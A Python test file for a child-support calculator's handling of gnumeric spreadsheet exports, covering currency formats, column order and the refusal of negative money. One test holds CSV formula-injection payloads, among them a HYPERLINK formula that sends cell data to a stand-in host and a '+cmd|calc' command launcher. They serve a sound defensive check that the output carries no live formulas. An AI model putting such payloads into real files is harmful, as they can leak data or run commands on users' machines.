#!/usr/bin/env python3
"""A spreadsheet's own export through `quellmark --calculate`: a sheet made
for gnumeric, its money cells formatted as currency ($#,##0.00), with a case
id and a name column and the inputs in another order, exported by ssconvert
as it shows (format=preserve), comma- and semicolon-separated. The ids come
back beside the figures, and every figure is the one the same cases give
when typed plainly. Negative money, which gnumeric writes with a typeset
minus or in parentheses, is refused, never read as another number.

Usage: spreadsheet_export_test.py PROGRAM
"""
import csv
import io
import json
import os
import re
import shutil
import subprocess
import sys
import tempfile
import unittest
from xml.sax.saxutils import escape, unescape

PROGRAM = None

INPUTS = ["Ncust", "Med", "ChldSuppt", "Cust", "Med2", "ChldSuppt2", "Children", "Number"]
MONEY = INPUTS[:6]
# The sheet's columns: an id first, the inputs in another order, some by
# their labels, and a name last.
COLUMNS = ["Case", "Number", "Number of Children", "Custodial Parent's Income", "Med2",
           "ChldSuppt2", "Ncust", "Non-Custodial Parent's Medical Insurance", "ChldSuppt", "Name"]
INPUT_OF_COLUMN = {"Number": "Number", "Number of Children": "Children",
                   "Custodial Parent's Income": "Cust", "Med2": "Med2", "ChldSuppt2": "ChldSuppt2",
                   "Ncust": "Ncust", "Non-Custodial Parent's Medical Insurance": "Med",
                   "ChldSuppt": "ChldSuppt"}

CASES = [
    [600, 20, 10, 400, 10, 0, 2, 1],
    [1500, 0, 0, 500, 0, 0, 3, 1],
    [2500, 50, 0, 1500, 25, 0, 4, 2],
    [1999.99, 0, 0, 0, 0, 0, 1, 0],
    [12345.67, 123.45, 1000, 2480.5, 0.01, 999.99, 6, 0],
    [1234567.89, 0, 0, 0, 0, 0, 2, 1],
    [90.01, 0, 0, 0, 0, 0, 1, 0],
]


def cell(row, col, value, text=False):
    kind = 60 if text else 40
    return f'<gnm:Cell Row="{row}" Col="{col}" ValueType="{kind}">{escape(str(value))}</gnm:Cell>'


def workbook(rows, money_format="$#,##0.00"):
    """A gnumeric workbook of one sheet: a header row of names, then rows of
    cells, the money columns formatted as currency."""
    cells = [cell(0, c, name, text=True) for c, name in enumerate(COLUMNS)]
    for r, values in enumerate(rows, start=1):
        for c, value in enumerate(values):
            cells.append(cell(r, c, value, text=isinstance(value, str)))
    styles = []
    for c, name in enumerate(COLUMNS):
        if INPUT_OF_COLUMN.get(name) in MONEY:
            styles.append(f'<gnm:StyleRegion startCol="{c}" startRow="1" endCol="{c}" '
                          f'endRow="{len(rows)}"><gnm:Style Format="{escape(money_format)}"/>'
                          f'</gnm:StyleRegion>')
    return ('<?xml version="1.0" encoding="UTF-8"?>\n'
            '<gnm:Workbook xmlns:gnm="http://www.gnumeric.org/v10.dtd">'
            '<gnm:SheetNameIndex><gnm:SheetName>Cases</gnm:SheetName></gnm:SheetNameIndex>'
            '<gnm:Sheets><gnm:Sheet><gnm:Name>Cases</gnm:Name>'
            f'<gnm:MaxCol>{len(COLUMNS) - 1}</gnm:MaxCol><gnm:MaxRow>{len(rows)}</gnm:MaxRow>'
            f'<gnm:Styles>{"".join(styles)}</gnm:Styles>'
            f'<gnm:Cells>{"".join(cells)}</gnm:Cells>'
            '</gnm:Sheet></gnm:Sheets></gnm:Workbook>\n')


def sheet_rows(cases):
    rows = []
    for number, case in enumerate(cases, start=1):
        by_input = dict(zip(INPUTS, case))
        rows.append([f"Doe v. Doe {number}"] +
                    [by_input[INPUT_OF_COLUMN[name]] for name in COLUMNS[1:-1]] +
                    [f'Jane "J." Doe, {number}'])
    return rows


def run(*args, stdin):
    return subprocess.run([PROGRAM, "--calculate", *args], input=stdin, capture_output=True,
                          env={}, timeout=60)


class SpreadsheetExport(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        if shutil.which("ssconvert") is None:
            raise unittest.SkipTest("ssconvert (gnumeric) is not installed")
        cls.scratch = tempfile.TemporaryDirectory()

    @classmethod
    def tearDownClass(cls):
        cls.scratch.cleanup()

    def export(self, rows, separator, name, money_format="$#,##0.00"):
        """The sheet as ssconvert writes it, shown as the sheet shows it."""
        book = os.path.join(self.scratch.name, name + ".gnumeric")
        with open(book, "w", encoding="utf-8") as out:
            out.write(workbook(rows, money_format))
        exported = os.path.join(self.scratch.name, name + ".csv")
        # ssconvert keeps its settings under HOME: a scratch one.
        subprocess.run(["ssconvert", "--export-type=Gnumeric_stf:stf_assistant",
                        "-O", f"separator={separator} format=preserve", book, exported],
                       check=True, capture_output=True, timeout=120,
                       env={"HOME": self.scratch.name, "PATH": os.environ.get("PATH", "")})
        with open(exported, "rb") as file:
            return file.read()

    def plain_figures(self):
        """The same cases typed plainly, in the screen's order."""
        lines = "".join(" ".join(repr(x) for x in case) + "\n" for case in CASES)
        result = run("--csv", stdin=lines.encode())
        self.assertEqual(result.returncode, 0, result.stderr)
        return list(csv.DictReader(io.StringIO(result.stdout.decode(), newline="")))

    def check_export(self, separator):
        data = self.export(sheet_rows(CASES), separator, f"cases{ord(separator)}")
        text = data.decode("utf-8")
        # The export must really hold currency as the sheet shows it.
        self.assertIn("$1,234,567.89", text, "ssconvert did not keep the currency format")
        self.assertTrue(text.startswith(f"Case{separator}Number{separator}"), text[:80])
        plain = self.plain_figures()
        figure_names = [name for name in plain[0] if name != "line"]

        result = run("--csv", stdin=data)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertEqual(result.stderr, b"")
        rows = list(csv.DictReader(io.StringIO(result.stdout.decode(), newline="")))
        self.assertEqual(len(rows), len(CASES))
        for number, (row, expected) in enumerate(zip(rows, plain), start=1):
            with self.subTest(separator=separator, case=number, output="csv"):
                self.assertEqual(row["Case"], f"Doe v. Doe {number}")
                self.assertEqual(row["Name"], f'Jane "J." Doe, {number}')
                self.assertEqual(row["line"], str(number + 1))
                self.assertEqual({n: row[n] for n in figure_names},
                                 {n: expected[n] for n in figure_names})

        result = run("--json", stdin=data)
        self.assertEqual(result.returncode, 0, result.stderr)
        objects = [json.loads(line) for line in result.stdout.decode().splitlines()]
        plain_json = run("--json", stdin="".join(
            " ".join(repr(x) for x in case) + "\n" for case in CASES).encode())
        for number, (got, expected) in enumerate(
                zip(objects, map(json.loads, plain_json.stdout.decode().splitlines())), start=1):
            with self.subTest(separator=separator, case=number, output="json"):
                self.assertEqual(got["columns"], {"Case": f"Doe v. Doe {number}",
                                                  "Name": f'Jane "J." Doe, {number}'})
                for key in ("input", "layout", "figures", "order", "order_figure"):
                    self.assertEqual(got[key], expected[key], key)

    def test_a_comma_separated_export(self):
        self.check_export(",")

    def test_a_semicolon_separated_export(self):
        self.check_export(";")

    def test_the_output_opened_by_gnumeric_holds_no_formula(self):
        texts = ['=HYPERLINK("http://example.invalid/?x="&C2,"Click")', "+cmd|calc", "@SUM(1+1)",
                 "\t=1+1", "-2+3", "=1+1"]
        # The column's name, too, is such a text.
        lines = ["id,Ncust,Med,ChldSuppt,Cust,Med2,ChldSuppt2,Children,Number,=note"]
        lines += ['%d,600,20,10,400,10,0,2,1,"%s"' % (i, t.replace('"', '""'))
                  for i, t in enumerate(texts)]
        result = run("--csv", stdin=("\n".join(lines) + "\n").encode())
        self.assertEqual(result.returncode, 0, result.stderr)
        output = os.path.join(self.scratch.name, "orders.csv")
        with open(output, "wb") as file:
            file.write(result.stdout)
        book = os.path.join(self.scratch.name, "orders.gnumeric")
        subprocess.run(["ssconvert", output, book], check=True, capture_output=True, timeout=120,
                       env={"HOME": self.scratch.name, "PATH": os.environ.get("PATH", "")})
        xml = subprocess.run(["gzip", "-dcf", book], check=True, capture_output=True).stdout
        cells = re.findall(rb"<gnm:Cell ([^>]*)>([^<]*)</gnm:Cell>", xml)
        self.assertGreater(len(cells), 20 * len(texts), "the rows were read")
        # A formula is a cell without a ValueType (or one that shares an
        # expression); every text is a string cell.
        formulas = [value for attributes, value in cells
                    if b"ValueType" not in attributes or b"ExprID" in attributes]
        self.assertEqual(formulas, [])
        strings = {unescape(value.decode(), {"&quot;": "\""}) for attributes, value in cells
                   if b'ValueType="60"' in attributes}
        for text in texts + ["=note"]:
            self.assertIn(text, strings)

    def test_negative_money_as_the_sheet_shows_it_is_refused(self):
        for money_format, shown, why in [
                ("$#,##0.00", "\u2212$5.00", "typeset minus sign (U+2212)"),
                ("$#,##0.00_);($#,##0.00)", "($5.00)", "accounting parentheses")]:
            with self.subTest(shown=shown):
                rows = sheet_rows([[600, 20, 10, 400, 10, -5, 2, 1]])
                data = self.export(rows, ",", "negative", money_format)
                self.assertIn(shown, data.decode("utf-8"), "the sheet's own negative form")
                result = run("--csv", stdin=data)
                self.assertEqual(result.returncode, 65)
                message = result.stderr.decode()
                self.assertTrue(
                    message.startswith("quellmark: line 2: figure 6 (ChldSuppt2), "), message)
                self.assertIn(why, message)
                self.assertEqual(len(result.stdout.decode().splitlines()), 1, "the header only")


if __name__ == "__main__":
    PROGRAM = os.path.abspath(sys.argv.pop(1))
    unittest.main(verbosity=2)
